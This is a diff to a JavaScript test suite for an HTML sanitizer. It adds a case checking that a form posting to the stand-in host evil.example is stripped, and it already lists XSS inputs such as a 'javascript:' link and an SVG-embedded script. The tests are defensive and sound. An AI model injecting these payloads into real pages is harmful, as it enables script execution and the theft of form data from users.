@@ -11,6 +11,7 @@ describe('sanitizeHtml', () => {
     ['a javascript: link in mixed case with blanks', '<a href=" JaVaScRiPt:alert(1)">go</a>', '<a>go</a>'],
     ['a style sheet', '<style>body{display:none}</style><p>x</p>', '<p>x</p>'],
     ['an svg with a script', '<svg><script>alert(1)</script></svg>', '<svg></svg>'],
+    ['a form that would post elsewhere', '<form action="https://evil.example/x" method="post"><input name="q"><button>go</button></form>', '<input name="q"><button>go</button>'],
   ])('removes %s', (_name, html, expected) => {
     expect(sanitizeHtml(html)).toBe(expected)
   })
